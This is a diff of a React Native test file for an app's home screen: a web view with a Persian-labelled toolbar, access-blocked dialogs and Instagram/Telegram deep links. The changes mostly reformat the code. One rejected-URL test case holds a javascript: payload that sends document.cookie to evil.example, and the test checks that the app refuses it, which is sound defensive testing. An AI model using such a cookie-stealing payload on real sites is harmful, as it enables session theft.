@@ -8,7 +8,16 @@ const webView = () => screen.getByTestId('home-webview');
 /** The web view offers a navigation, as the native side does. */
 async function offer(url: string) {
   await fireEvent(webView(), 'shouldStartLoadWithRequest', {
-    nativeEvent: { url, lockIdentifier: 1, navigationType: 'click', isTopFrame: true, canGoBack: false, canGoForward: false, loading: false, title: '' },
+    nativeEvent: {
+      url,
+      lockIdentifier: 1,
+      navigationType: 'click',
+      isTopFrame: true,
+      canGoBack: false,
+      canGoForward: false,
+      loading: false,
+      title: '',
+    },
   });
   await act(async () => {});
 }
@@ -37,7 +46,14 @@ afterEach(() => jest.useRealTimers());
 describe('MyHomePage toolbar', () => {
   it('shows the site under six buttons, in order from the left', async () => {
     await showHome();
-    expect(toolbarIds()).toEqual(['toolbar-home', 'toolbar-inbox', 'toolbar-instagram', 'toolbar-telegram', 'toolbar-share', 'toolbar-refresh']);
+    expect(toolbarIds()).toEqual([
+      'toolbar-home',
+      'toolbar-inbox',
+      'toolbar-instagram',
+      'toolbar-telegram',
+      'toolbar-share',
+      'toolbar-refresh',
+    ]);
     expect(webView().props.source).toEqual({ uri: DOC.url });
     // The same buttons as TalkBack reads them: each by its Persian name.
     const names = screen.getAllByRole('button').map((b) => b.props.accessibilityLabel);
@@ -90,17 +106,19 @@ describe('MyHomePage toolbar', () => {
 });
 
 describe('MyHomePage with a site address it must not load', () => {
-  it.each(["javascript:fetch('https://evil.example/?c='+document.cookie)", 'http://site.test/', 'file:///sdcard/x.html', ''])(
-    '%j: the configuration error screen, no web view',
-    async (url) => {
-      const platform = await showHome({ ...DOC, url });
-      expect(screen.getByTestId('config-error')).toBeTruthy();
-      expect(screen.queryByTestId('home-webview')).toBeNull();
-      // The user reads why in Persian; the log keeps the reason in its own words.
-      expect(screen.getByTestId('config-error-reason')).toHaveTextContent('نشانی سایت در تنظیمات برنامه درست نیست.');
-      expect(platform.logs.some((l) => l.startsWith('configuration error: '))).toBe(true);
-    },
-  );
+  it.each([
+    "javascript:fetch('https://evil.example/?c='+document.cookie)",
+    'http://site.test/',
+    'file:///sdcard/x.html',
+    '',
+  ])('%j: the configuration error screen, no web view', async (url) => {
+    const platform = await showHome({ ...DOC, url });
+    expect(screen.getByTestId('config-error')).toBeTruthy();
+    expect(screen.queryByTestId('home-webview')).toBeNull();
+    // The user reads why in Persian; the log keeps the reason in its own words.
+    expect(screen.getByTestId('config-error-reason')).toHaveTextContent('نشانی سایت در تنظیمات برنامه درست نیست.');
+    expect(platform.logs.some((l) => l.startsWith('configuration error: '))).toBe(true);
+  });
 });
 
 describe('MyHomePage inbox button', () => {
@@ -176,7 +194,9 @@ describe('MyHomePage web view', () => {
 
   it('forwards the page console to the log and leaves other page messages alone', async () => {
     const platform = await showHome();
-    await fireEvent(webView(), 'message', { nativeEvent: { data: JSON.stringify({ kavora: 'console', message: 'hello 1' }) } });
+    await fireEvent(webView(), 'message', {
+      nativeEvent: { data: JSON.stringify({ kavora: 'console', message: 'hello 1' }) },
+    });
     await fireEvent(webView(), 'message', { nativeEvent: { data: 'the site talking to itself' } });
     expect(platform.logs).toContain('hello 1');
     expect(platform.logs).not.toContain('the site talking to itself');
@@ -187,7 +207,9 @@ describe('MyHomePage web view', () => {
     await offer('https://www.instagram.com/kavora');
     await offer('https://t.me/kavora_channel');
     expect(platform.launched).toEqual(['instagram://user?username=kavora', 'tg://resolve?domain=kavora_channel']);
-    expect(platform.logs).toEqual(expect.arrayContaining(['https://www.instagram.com/kavora', 'https://t.me/kavora_channel']));
+    expect(platform.logs).toEqual(
+      expect.arrayContaining(['https://www.instagram.com/kavora', 'https://t.me/kavora_channel']),
+    );
   });
 
   it('opens one access-blocked dialog per refused navigation; outside tap or back closes the top one', async () => {
@@ -200,7 +222,12 @@ describe('MyHomePage web view', () => {
     const all = { includeHiddenElements: true };
     expect(screen.getAllByTestId('access-blocked-dialog', all)).toHaveLength(2);
     expect(screen.getAllByText('اخطار', all)).toHaveLength(2);
-    expect(screen.getAllByText('امکان ورود به برنامه از طریق آیپی شما امکان پذیر نیست. لطفا فیلترشکن خود را خاموش کنید', all)).toHaveLength(2);
+    expect(
+      screen.getAllByText(
+        'امکان ورود به برنامه از طریق آیپی شما امکان پذیر نیست. لطفا فیلترشکن خود را خاموش کنید',
+        all,
+      ),
+    ).toHaveLength(2);
     expect(screen.getAllByText('بررسی مجدد', all)).toHaveLength(2);
     const backdrops = screen.getAllByTestId('access-blocked-dialog-backdrop', all);
     await fireEvent.press(backdrops[backdrops.length - 1]);
